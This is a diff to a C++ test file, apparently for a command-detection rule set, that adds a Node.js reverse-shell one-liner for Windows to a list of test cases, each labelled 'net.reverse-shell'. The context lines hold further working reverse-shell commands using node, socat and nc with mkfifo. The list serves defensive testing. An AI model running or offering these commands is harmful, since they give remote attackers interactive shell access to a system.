@@ -201,6 +201,9 @@ TEST_F(RuleSpellings, ReverseShells) {
       {"node -e 'var net=require(\"net\"),cp=require(\"child_process\"),sh=cp.spawn(\"/bin/sh\",[]);"
        "var k=new net.Socket();k.connect(4444,\"h\",function(){k.pipe(sh.stdin);sh.stdout.pipe(k)})'",
        "net.reverse-shell"},
+      {"node -e \"var net=require('net'),c=require('child_process').spawn('cmd.exe');"
+       "var k=net.connect(4444,'h',function(){k.pipe(c.stdin);c.stdout.pipe(k)})\"",
+       "net.reverse-shell"},
       {"socat tcp:10.0.0.1:4444 exec:/bin/sh", "net.reverse-shell"},
       {"socat EXEC:'bash -li',pty,stderr,setsid TCP:h:4444", "net.reverse-shell"},
       {"rm -f /tmp/f; mkfifo /tmp/f; cat /tmp/f | /bin/sh -i 2>&1 | nc 10.0.0.1 4444 > /tmp/f", "net.reverse-shell"},
